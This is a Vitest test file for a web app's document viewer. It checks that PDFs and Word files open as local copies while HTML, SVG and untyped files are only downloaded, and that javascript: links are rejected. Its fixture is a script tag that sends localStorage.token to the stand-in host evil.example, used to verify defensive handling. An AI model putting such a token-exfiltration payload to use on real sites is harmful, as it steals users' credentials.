import { beforeEach, describe, expect, it, vi } from 'vitest'
import { document_type, file_name_of, open_document } from './viewers'

/**
 * Markup that would read our storage if it were drawn under our origin, so the saving tests use it
 * as the body.
 */
const PAGE = '<script>fetch("https://evil.example/?t=" + localStorage.token)</script>'
const DOCX = 'application/vnd.openxmlformats-officedocument.wordprocessingml.document'

let made: Blob[]
let open: ReturnType<typeof vi.fn>
let saved: { href: string; download: string }[]

function serve(status: number, type: string, body = PAGE) {
  // Builds a new Response for each call, as a body can be read only once.
  vi.stubGlobal('fetch', vi.fn(async () => new Response(body, { status, headers: { 'content-type': type } })))
}

beforeEach(() => {
  made = []
  saved = []
  vi.spyOn(URL, 'createObjectURL').mockImplementation((b) => {
    // Pushed before the address is built, so the first copy ends in /1.
    made.push(b as Blob)
    return `blob:${location.origin}/${made.length}`
  })
  vi.spyOn(URL, 'revokeObjectURL').mockImplementation(() => undefined)
  open = vi.fn(() => null)
  vi.stubGlobal('open', open)
  // A plain function, not an arrow: `this` has to be the clicked link.
  vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
    saved.push({ href: this.href, download: this.download })
  })
  vi.spyOn(console, 'log').mockImplementation(() => undefined)
})

describe('document_type', () => {
  it.each([
    ['application/pdf', 'application/pdf'],
    ['Application/PDF; charset=binary', 'application/pdf'],
    ['application/msword', 'application/msword'],
    [DOCX, DOCX],
    ['text/html', ''],
    ['text/html; charset=utf-8', ''],
    ['image/svg+xml', ''],
    ['application/xhtml+xml', ''],
    ['application/octet-stream', ''],
    ['', ''],
  ])('%j is %j', (served, type) => {
    expect(document_type(served)).toBe(type)
  })
})

describe('open_document', () => {
  it.each([
    ['a pdf', 'application/pdf', 'application/pdf'],
    ['a Word file with parameters', `${DOCX}; charset=binary`, DOCX],
  ])('opens %s as a local copy of that type, in a window without opener or referrer', async (_, served, type) => {
    serve(200, served, '%PDF-1.4')
    expect(await open_document('https://files.example/a/报告.pdf')).toBe(true)
    // The type is the bare one: `; charset=binary` is cut off before the copy is made.
    expect(made.map((b) => b.type)).toEqual([type])
    expect(open.mock.calls).toEqual([[`blob:${location.origin}/1`, '_blank', 'noopener,noreferrer']])
    expect(saved).toEqual([])
  })

  it.each([
    ['a page', 'text/html; charset=utf-8', 'https://evil.example/f/%E6%8A%A5%E5%91%8A.doc', '报告.doc'],
    ['a picture that runs script', 'image/svg+xml', '/jeecg-boot/files/1/plan.pdf', 'plan.pdf'],
    ['an untyped file', '', '/static/a.xls', 'a.xls'],
  ])('saves %s as a file and never opens it as one of our pages', async (_, served, url, name) => {
    serve(200, served)
    expect(await open_document(url)).toBe(true)
    expect(open).not.toHaveBeenCalled()
    expect(made.map((b) => b.type)).toEqual(['application/octet-stream'])
    expect(saved).toEqual([{ href: `blob:${location.origin}/1`, download: name }])
  })

  it('opens nothing when the download fails or the address is no web link', async () => {
    serve(404, 'application/pdf')
    expect(await open_document('/static/missing.pdf')).toBe(false)
    vi.stubGlobal('fetch', vi.fn(async () => { throw new TypeError('offline') }))
    expect(await open_document('https://files.example/a.pdf')).toBe(false)
    expect(await open_document('javascript:alert(1)')).toBe(false)
    expect(open).not.toHaveBeenCalled()
    // No copy exists because the object URL is made only after a successful download.
    expect(made).toEqual([])
    expect(saved).toEqual([])
  })
})

describe('file_name_of', () => {
  it.each([
    ['/jeecg-boot/files/1/%E6%8A%A5%E5%91%8A.pdf', '报告.pdf'],
    ['https://h/x/a.doc?v=1', 'a.doc'],
    ['https://h/', 'file'],
    ['/f/%E0%A4%A', '%E0%A4%A'],
  ])('%s is saved as %s', (url, name) => {
    expect(file_name_of(url)).toBe(name)
  })
})
